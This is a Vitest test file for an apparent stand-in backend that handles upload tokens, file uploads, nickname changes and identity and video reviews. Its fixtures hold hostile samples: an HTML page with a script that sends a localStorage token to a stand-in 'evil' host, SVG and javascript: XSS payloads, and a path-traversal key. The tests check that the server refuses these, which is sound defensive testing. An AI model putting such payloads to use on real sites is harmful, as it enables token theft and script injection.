// @vitest-environment node
import { createHash } from 'node:crypto';
import { existsSync, mkdirSync, mkdtempSync, readFileSync, rmSync, writeFileSync } from 'node:fs';
import { tmpdir } from 'node:os';
import { join } from 'node:path';
import { crc32 } from 'node:zlib';
import { afterEach, beforeEach, describe, expect, it } from 'vitest';
import { MAX_UPLOAD_BYTES, storeArea } from '../objectStore';
import { buildApp, buildFileApp } from '../server';
import { StandinState, type User } from '../state';
import { type CallOptions, client } from '../testClient';
import { nicknameRefusal, reviewsOf } from './profile';

/**
 * Exercises file uploads, nickname changes and the real-name and video reviews against a fresh
 * state and a temporary folder. Upload tests first get a token from the API, then send the file
 * either as one form or in parts, and look at the folder on disk or at a second app that serves
 * it. That second app gets only `dataDir`, so the stored files are all it shares with the first.
 * Requests under `/__standin/` change how tokens are issued or decide a review, and must come
 * before the call whose answer they are meant to change. `user` is the account object held by the
 * state, so the tests read it directly to see what a route wrote.
 */
let dataDir: string;
let st: StandinState;
let app: ReturnType<typeof buildApp>;
let user: User;
let auth: string;

beforeEach(() => {
  dataDir = mkdtempSync(join(tmpdir(), 'standin-profile-'));
  st = new StandinState();
  app = buildApp(st, { dataDir });
  user = st.findByAccount('13800000001')!;
  auth = st.openSession(user, 'unit');
});

afterEach(() => rmSync(dataDir, { recursive: true, force: true }));

/**
 * Calls are made with the session of `user`; a `token` in `opts` takes its place, and an empty one
 * stands for no log-in.
 */
const call = (method: string, path: string, opts: CallOptions = {}) => client(app, auth).call(method, path, opts);

/**
 * The token comes back in the envelope's `message`, not in `data`. The code is checked here so
 * that a failed issue shows up at once and not as a puzzling upload refusal later.
 */
async function token(): Promise<string> {
  const r = await call('POST', '/api/kmine/tUserRealNameInfo/getQiniuOssToken?bucketName=molv');
  expect(r.code).toBe(200);
  return r.message as string;
}

/** The first bytes of a JPEG picture, then some text. */
const jpeg = (text: string) => Buffer.concat([Buffer.from([0xff, 0xd8, 0xff, 0xe0]), Buffer.from(text)]);

/**
 * The part's own name and type are the same whatever is sent, so a test varies only the `key`
 * field and the bytes. Fields a test leaves out, such as `crc32`, are not sent at all.
 */
function form(fields: Record<string, string>, data = jpeg('picture bytes')) {
  const f = new FormData();
  f.append('file', new File([data], 'x.jpg', { type: 'image/jpeg' }));
  for (const [k, v] of Object.entries(fields)) f.append(k, v);
  return f;
}

/**
 * An accepted upload key is a run of digits for the time, a dot and a short extension; the refusal
 * tables below show what falls outside that.
 */
const KEY = '1734567890123.jpg';

describe('upload tokens', () => {
  it('are issued only to a logged-in user, in the message, in the format the uploader parses', async () => {
    expect(
      (await call('POST', '/api/kmine/tUserRealNameInfo/getQiniuOssToken?bucketName=molv', { token: '' })).code,
    ).toBe(12);
    // The token has three parts split by colons. The last is base64url JSON whose `scope` names
    // the bucket asked for, and the uploader reads it from there.
    const t = await token();
    const parts = t.split(':');
    expect(parts).toHaveLength(3);
    expect(JSON.parse(Buffer.from(parts[2], 'base64url').toString()).scope).toBe('molv');
  });

  it('answer a failure when the test control says so', async () => {
    await app.request('/__standin/uploads?token=fail', { method: 'POST' });
    const r = await call('POST', '/api/kmine/tUserRealNameInfo/getQiniuOssToken?bucketName=molv');
    expect(r.code).not.toBe(200);
    // Without a colon, the failure text cannot be mistaken for a token by a client that splits it.
    expect(r.message).not.toMatch(/:/);
  });
});

describe('form upload', () => {
  it('stores the file under its key and the file host serves it', async () => {
    const data = jpeg('a tiny picture');
    // The checksum is sent as a decimal string and computed over the same bytes as the file, so a
    // stored file also means that the two matched.
    const res = await app.request('/', {
      method: 'POST',
      body: form({ token: await token(), key: KEY, fname: KEY, crc32: String(crc32(data)) }, data),
    });
    expect(res.status).toBe(200);
    expect(await res.json()).toMatchObject({ key: KEY });
    expect(readFileSync(join(dataDir, 'files', KEY))).toEqual(data);
    // Not from the client's own origin: only the file host serves it.
    expect((await app.request(`/files/${KEY}`)).status).toBe(404);
    const served = await buildFileApp(dataDir).request(`/files/${KEY}`);
    expect(served.status).toBe(200);
    expect(Buffer.from(await served.arrayBuffer())).toEqual(data);
    // `nosniff` keeps a browser from guessing another type, and the `sandbox` policy keeps a file
    // opened as a page from running script in the host's origin.
    expect(Object.fromEntries(served.headers)).toMatchObject({
      'content-type': 'image/jpeg',
      'x-content-type-options': 'nosniff',
      'content-security-policy': 'sandbox',
    });
  });

  const page = Buffer.from('<!doctype html><script>fetch("//evil/?t="+localStorage.token)</script>');
  // The first three rows fail on their extension. The last two have an accepted extension but
  // bytes of another kind, so the name alone does not get a file stored.
  it.each([
    ['a page', '1734567890123.html', page, 403],
    ['a drawing that can hold script', '1734567890123.svg', Buffer.from('<svg onload="alert(1)"/>'), 403],
    ['a script', '1734567890123.js', Buffer.from('alert(1)'), 403],
    ['a page named as a picture', KEY, page, 403],
    ['a video that is a picture', '1734567890123.mp4', jpeg('x'), 403],
  ])('refuses %s with a live token and stores nothing', async (_, key, data, status) => {
    const res = await app.request('/', { method: 'POST', body: form({ token: await token(), key }, data) });
    expect(res.status).toBe(status);
    expect(existsSync(join(dataDir, 'files', key))).toBe(false);
  });

  // Each row holds just the opening bytes that mark its format, not a playable file. For MP4 and
  // AVI the mark is not wholly at the start: `ftyp` follows four other bytes, and `AVI ` comes
  // after `RIFF` and four more.
  it.each([
    ['PNG', '1734567890123.png', Buffer.from([0x89, 0x50, 0x4e, 0x47, 0x0d, 0x0a, 0x1a, 0x0a, 0]), 'image/png'],
    ['MP4', '1734567890123.mp4', Buffer.from('\0\0\0\x18ftypmp42'), 'video/mp4'],
    ['WebM', '1734567890123.webm', Buffer.from([0x1a, 0x45, 0xdf, 0xa3, 1]), 'video/webm'],
    ['AVI', '1734567890123.avi', Buffer.from('RIFF\0\0\0\0AVI LIST'), 'video/x-msvideo'],
    ['PDF', '1734567890123.pdf', Buffer.from('%PDF-1.7\n'), 'application/pdf'],
  ])('takes a %s file and serves it with its own type', async (_, key, data, mime) => {
    const res = await app.request('/', { method: 'POST', body: form({ token: await token(), key }, data) });
    expect(res.status).toBe(200);
    const served = await buildFileApp(dataDir).request(`/files/${key}`);
    expect(served.headers.get('content-type')).toBe(mime);
  });

  it('serves a picture the platform wrote itself, to any origin that fetches it', async () => {
    // No upload has run in this test, so the `files` folder has to be made before writing into it.
    // The file's name does not have the form of an upload key, yet it must still be served.
    mkdirSync(join(dataDir, 'files'), { recursive: true });
    writeFileSync(join(dataDir, 'files', 'pz1a2b3cb.png'), Buffer.from([0x89, 0x50, 0x4e, 0x47]));
    const served = await buildFileApp(dataDir).request('/files/pz1a2b3cb.png');
    expect(served.status).toBe(200);
    expect(served.headers.get('content-type')).toBe('image/png');
    expect(served.headers.get('access-control-allow-origin')).toBe('*');
  });

  it('never serves a planted file of another type', async () => {
    mkdirSync(join(dataDir, 'files'), { recursive: true });
    // Writes straight to disk, past the upload checks, so the 404 can only come from the file
    // host's own check of the name.
    writeFileSync(join(dataDir, 'files', '1734567890123.html'), page);
    expect((await buildFileApp(dataDir).request('/files/1734567890123.html')).status).toBe(404);
  });

  it('refuses an upload over its limit before reading it', async () => {
    let read = 0;
    // Hands out one MiB per pull and closes only after more than the limit plus two MiB. A server
    // that read to the end would therefore push `read` over the bound checked below, while one
    // that stops at the limit stays under it.
    const body = new ReadableStream({
      pull(ctrl) {
        read += 1 << 20;
        ctrl.enqueue(new Uint8Array(1 << 20));
        if (read > MAX_UPLOAD_BYTES + (2 << 20)) ctrl.close();
      },
    });
    // Carries no Content-Length, so the server has to count the bytes as they arrive. `duplex:
    // 'half'` is required by Node for a streamed request body.
    const res = await app.request('/', {
      method: 'POST',
      headers: { 'Content-Type': 'multipart/form-data; boundary=x' },
      body,
      duplex: 'half',
    } as RequestInit);
    expect(res.status).toBe(413);
    expect(read).toBeLessThanOrEqual(MAX_UPLOAD_BYTES + (2 << 20));
    // Here the body is a single byte, so the 413 must come from the declared length alone.
    const declared = await app.request('/', {
      method: 'POST',
      headers: { 'Content-Length': String(MAX_UPLOAD_BYTES + 1), 'Content-Type': 'multipart/form-data; boundary=x' },
      body: 'x',
    });
    expect(declared.status).toBe(413);
  });

  // The fields are built by functions because `token()` needs the app, which exists only once
  // `beforeEach` has run, after this table is set up. The unknown token has the right three-part
  // shape but was not issued by this state, so shape alone is not enough.
  it.each([
    ['an unknown token', async () => ({ token: 'ak:sig:e30', key: KEY }), 401],
    ['a key with a folder', async () => ({ token: await token(), key: '1734567890123.jpg/../x' }), 400],
    ['a key with a slash', async () => ({ token: await token(), key: 'a/1734567890123.jpg' }), 400],
    ['a key without its time', async () => ({ token: await token(), key: 'photo.jpg' }), 400],
    ['an overlong extension', async () => ({ token: await token(), key: '1734567890123.abcdefghi' }), 400],
    ['a wrong checksum', async () => ({ token: await token(), key: KEY, crc32: '1' }), 406],
  ])('refuses %s and stores nothing', async (_, fields, status) => {
    const res = await app.request('/', { method: 'POST', body: form(await fields()) });
    expect(res.status).toBe(status);
    expect(existsSync(join(dataDir, 'files', KEY))).toBe(false);
  });

  it('refuses a token that has run out', async () => {
    // The switch is set before the token is issued, so the token is already out of date when the
    // upload uses it.
    await app.request('/__standin/uploads?token=expired', { method: 'POST' });
    const res = await app.request('/', { method: 'POST', body: form({ token: await token(), key: KEY }) });
    expect(res.status).toBe(401);
    expect(await res.json()).toEqual({ error: 'expired token' });
  });

  // Both uploads use one token, so the second fails on the key and not on the token. Comparing the
  // bytes shows that the first file is untouched by the refused one.
  it('never overwrites a stored key', async () => {
    const t = await token();
    expect((await app.request('/', { method: 'POST', body: form({ token: t, key: KEY }) })).status).toBe(200);
    const again = await app.request('/', { method: 'POST', body: form({ token: t, key: KEY }, jpeg('other')) });
    expect(again.status).toBe(409);
    expect(readFileSync(join(dataDir, 'files', KEY))).toEqual(jpeg('picture bytes'));
  });

  it('records each request that reaches it', async () => {
    // The token is not a valid one, which shows that a request is recorded whether or not it is
    // accepted.
    await app.request('/', { method: 'POST', body: form({ token: 'x', key: KEY }) });
    expect(storeArea(st).requests).toEqual(['POST /']);
  });
});

describe('resumable upload', () => {
  const key = '1734567890123.webm';
  // The key travels in the path as base64url, which has no slash or other character that would
  // break the path.
  const enc = Buffer.from(key).toString('base64url');
  const base = `/buckets/molv/objects/${enc}/uploads`;

  it('assembles the parts in order into one stored file', async () => {
    const t = await token();
    const headers = { Authorization: `UpToken ${t}` };
    const start = await app.request(base, { method: 'POST', headers });
    const { uploadId } = (await start.json()) as { uploadId: string };
    // The mark of a WebM file lies wholly in the first chunk, so the joined file passes the
    // content check only if the parts are put together in order.
    const chunks = [Buffer.from([0x1a, 0x45, 0xdf, 0xa3, 0x2c]), Buffer.from('second part')];
    const parts: { etag: string; partNumber: number }[] = [];
    for (const [i, chunk] of chunks.entries()) {
      const md5 = createHash('md5').update(chunk).digest('hex');
      // Part numbers start at 1 while the index starts at 0. Each answer's `etag` is kept with its
      // number, because the closing request lists both.
      const r = await app.request(`${base}/${uploadId}/${i + 1}`, {
        method: 'PUT',
        headers: { ...headers, 'Content-Type': 'application/octet-stream', 'Content-MD5': md5 },
        body: chunk,
      });
      expect(r.status).toBe(200);
      parts.push({ etag: ((await r.json()) as { etag: string }).etag, partNumber: i + 1 });
    }
    const done = await app.request(`${base}/${uploadId}`, {
      method: 'POST',
      headers: { ...headers, 'Content-Type': 'application/json' },
      body: JSON.stringify({ parts, fname: key }),
    });
    expect(done.status).toBe(200);
    expect(readFileSync(join(dataDir, 'files', key))).toEqual(Buffer.concat(chunks));
  });

  it('refuses another bucket than the token grants, and a part whose checksum is wrong', async () => {
    const headers = { Authorization: `UpToken ${await token()}` };
    // The token was issued for `molv`, so the same key in another bucket is refused as soon as the
    // upload is started.
    const other = await app.request(`/buckets/other/objects/${enc}/uploads`, { method: 'POST', headers });
    expect(other.status).toBe(403);
    const { uploadId } = (await (await app.request(base, { method: 'POST', headers })).json()) as { uploadId: string };
    // The checksum has the length of a real MD5 in hex but does not belong to the body, so it is
    // refused for its value.
    const bad = await app.request(`${base}/${uploadId}/1`, {
      method: 'PUT',
      headers: { ...headers, 'Content-MD5': '0'.repeat(32) },
      body: Buffer.from('x'),
    });
    expect(bad.status).toBe(406);
  });

  it('refuses parts that together pass the upload limit', async () => {
    const headers = { Authorization: `UpToken ${await token()}` };
    const { uploadId } = (await (await app.request(base, { method: 'POST', headers })).json()) as { uploadId: string };
    // One such part fits, but two come to two bytes over `MAX_UPLOAD_BYTES`, so only a running
    // total over the parts can catch them.
    const half = Buffer.alloc(MAX_UPLOAD_BYTES / 2 + 1);
    const put = (n: number) => app.request(`${base}/${uploadId}/${n}`, { method: 'PUT', headers, body: half });
    expect((await put(1)).status).toBe(200);
    // The same part again replaces itself; a second one would pass the limit.
    expect((await put(1)).status).toBe(200);
    expect((await put(2)).status).toBe(413);
  });
});

describe('profile updates', () => {
  it('keeps a nickname with "&", "=", "#", "?" and blanks whole', async () => {
    const nick = 'a&b=c#d? e';
    // Without the encoding, `&` would end the parameter and `#` would cut off the rest of the
    // query.
    const r = await call('POST', `/api/kmine/tUserInfo/updateUserInfo?nickname=${encodeURIComponent(nick)}`);
    expect(r.code).toBe(200);
    expect(user.nickname).toBe(nick);
  });

  // Nineteen characters and one emoji make twenty characters but 21 UTF-16 units, so the upper
  // limit has to count characters.
  it.each([
    ['twenty characters', `${'矿'.repeat(19)}😀`],
    ['one character', 'a'],
  ])('takes a nickname of %s', async (_, nick) => {
    const r = await call('POST', `/api/kmine/tUserInfo/updateUserInfo?nickname=${encodeURIComponent(nick)}`);
    expect(r.code).toBe(200);
    expect(user.nickname).toBe(nick);
  });

  // Code 303 answers a change that comes to nothing, including a name that looks empty on screen;
  // code 2 answers a value that is there but not acceptable.
  it.each([
    ['nothing to change', '', 303],
    ['an empty nickname', '?nickname=', 303],
    ['a nickname of zero-width marks only', `?nickname=${encodeURIComponent('\u200b\u200d \ufeff')}`, 303],
    ['a nickname of 21 characters', `?nickname=${encodeURIComponent('矿'.repeat(21))}`, 2],
    ['a head image that is no web address', `?headImgUrl=${encodeURIComponent('javascript:alert(1)')}`, 2],
  ])('refuses %s', async (_, query, code) => {
    // A copy is needed because a route changes `user` in place; a plain reference would compare
    // the object with itself.
    const before = { ...user };
    expect((await call('POST', `/api/kmine/tUserInfo/updateUserInfo${query}`)).code).toBe(code);
    expect(user.nickname).toBe(before.nickname);
    expect(user.headImgUrl).toBe(before.headImgUrl);
  });
});

// Calls the check directly, since `encodeURIComponent` throws on half a surrogate pair and such a
// name could not be sent through the helper. A `null` result means that the nickname is accepted.
it.each([
  ['half of a pair at the end', 'a\ud83d', 2],
  ['the second half alone', '\ude00b', 2],
  ['a whole pair', 'a\ud83d\ude00', null],
])('a nickname with %s: %s', (_, nick, refusal) => {
  expect(nicknameRefusal(nick)).toBe(refusal);
});

describe('real-name review', () => {
  // A submission that passes as it stands, so a test overrides only the field it is about.
  // `paperType` '0' goes with an identity card number and '1' with a passport number; both it and
  // `nation` are sent as strings and come back as numbers.
  const record = (over: Record<string, unknown> = {}) => ({
    idcard: '11010119900307123X',
    idcardBehindUrl: 'http://h/files/2.jpg',
    idcardFrontUrl: 'http://h/files/1.jpg',
    idcardHandUrl: 'http://h/files/3.jpg',
    idname: '张三',
    nation: '86',
    paperType: '0',
    ...over,
  });
  const info = async () =>
    (await call('GET', '/api/kmine/tUserRealNameInfo/getRealNameInfo')).data as Record<string, unknown>;
  // Takes the reviewer's part through the test control. It answers with an HTTP status and not an
  // envelope, so callers check `status` instead of `code`.
  const decide = (result: string, reason = '') =>
    app.request(
      `/__standin/review?account=13800000001&kind=realname&result=${result}&reason=${encodeURIComponent(reason)}`,
      {
        method: 'POST',
      },
    );

  it('moves from not submitted to under review, then to verified, and refuses a second submission', async () => {
    // The review states are 3 for not submitted, 0 for under review, 1 for verified and 2 for
    // rejected.
    expect((await info()).status).toBe(3);
    expect((await call('POST', '/api/kmine/tUserRealNameInfo/saveRealNameInfo', { json: record() })).code).toBe(200);
    expect(await info()).toMatchObject({ status: 0, idname: '张三', nation: 86, paperType: 0 });
    expect(reviewsOf(st, user).realNameStatus).toBe(0);
    expect((await call('POST', '/api/kmine/tUserRealNameInfo/saveRealNameInfo', { json: record() })).code).toBe(503);
    expect((await decide('approve')).status).toBe(200);
    expect(reviewsOf(st, user).realNameStatus).toBe(1);
    // The first approval settled the submission, so there is nothing under review left to decide
    // and the second one conflicts.
    expect((await decide('approve')).status).toBe(409);
  });

  it('shows the reason of a rejection and takes a new submission after it', async () => {
    await call('POST', '/api/kmine/tUserRealNameInfo/saveRealNameInfo', { json: record() });
    await decide('reject', '照片模糊');
    // A rejection keeps the submitted details beside the reason. The next submission replaces them
    // and clears the reason.
    expect(await info()).toMatchObject({ status: 2, reason: '照片模糊', idname: '张三' });
    const again = await call('POST', '/api/kmine/tUserRealNameInfo/saveRealNameInfo', {
      json: record({ paperType: '1', idcard: 'E1234567' }),
    });
    expect(again.code).toBe(200);
    expect(await info()).toMatchObject({ status: 0, reason: '', paperType: 1, idcard: 'E1234567' });
  });

  it.each([
    ['an identity card number of 17 characters', { idcard: '1'.repeat(17) }],
    ['a passport number of 6 characters', { paperType: '1', idcard: 'E12345' }],
    ['an empty name', { idname: '' }],
    ['a nation outside the table', { nation: '1' }],
    ['a photo that is no web address', { idcardHandUrl: 'file:///x.jpg' }],
  ])('refuses %s', async (_, over) => {
    expect((await call('POST', '/api/kmine/tUserRealNameInfo/saveRealNameInfo', { json: record(over) })).code).toBe(2);
    // Still 3, so a refused submission leaves no record behind and does not block a corrected one.
    expect((await info()).status).toBe(3);
  });

  it('refuses a document number that another account has submitted', async () => {
    const other = st.findByAccount('demo2@example.com')!;
    const otherAuth = st.openSession(other, 'unit2');
    // The other account's submission is still waiting for its review at this point; having been
    // submitted is enough to reserve the number.
    await call('POST', '/api/kmine/tUserRealNameInfo/saveRealNameInfo', { json: record(), token: otherAuth });
    expect((await call('POST', '/api/kmine/tUserRealNameInfo/saveRealNameInfo', { json: record() })).code).toBe(504);
  });
});

describe('video review', () => {
  it('takes an encoded video address whole and puts it under review', async () => {
    // The address has `&`, a blank and `#` in it, each of which would damage the query if sent
    // unencoded; the stored value must equal it exactly.
    const url = 'http://h/files/a&b #c.webm';
    const r = await call('POST', `/api/kmine/tUserVideoAuthInfo/saveVideoAuthInfo?videoUrl=${encodeURIComponent(url)}`);
    expect(r.code).toBe(200);
    expect(reviewsOf(st, user).video).toMatchObject({ videoUrl: url });
    expect(
      ((await call('GET', '/api/kmine/tUserVideoAuthInfo/getVideoAuthInfo')).data as { status: number }).status,
    ).toBe(0);
    // A second video is refused while the first is under review, with a code of its own, apart
    // from the 503 of the real-name route.
    expect(
      (await call('POST', `/api/kmine/tUserVideoAuthInfo/saveVideoAuthInfo?videoUrl=${encodeURIComponent(url)}`)).code,
    ).toBe(506);
    await app.request('/__standin/review?account=13800000001&kind=video&result=reject&reason=%E6%A8%A1%E7%B3%8A', {
      method: 'POST',
    });
    expect((await call('GET', '/api/kmine/tUserVideoAuthInfo/getVideoAuthInfo')).data).toMatchObject({
      status: 2,
      reason: '模糊',
    });
  });
});
